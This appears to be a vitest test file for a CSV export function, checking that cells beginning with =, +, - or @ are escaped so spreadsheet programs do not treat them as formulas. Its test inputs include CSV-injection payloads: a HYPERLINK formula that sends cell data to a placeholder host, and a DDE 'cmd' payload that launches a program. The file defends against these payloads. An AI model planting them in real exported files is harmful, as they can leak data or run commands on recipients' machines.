import { expect, test } from 'vitest';
import { toSeparatedText } from './workbook.ts';

test.each([
  [`=HYPERLINK("http://a.example/?"&A1)`, `"'=HYPERLINK(""http://a.example/?""&A1)"`],
  ['=5', `'=5`],
  ['@SUM(A1)', `'@SUM(A1)`],
  [`+cmd|' /C calc'!A0`, `'+cmd|' /C calc'!A0`],
  ['-2+3', `'-2+3`],
  ['-', `'-`],
  ['-1,250.5', `"-1,250.5"`],
  ['-1,5', `"-1,5"`],
  ['-$5', '-$5'],
  ['+5%', '+5%'],
  ['-3000원', '-3000원'],
  ['a=b', 'a=b'],
])('of %s no spreadsheet program makes a formula', (cell, stored) => {
  expect(toSeparatedText([[cell]])).toBe(`\ufeff${stored}\r\n`);
});
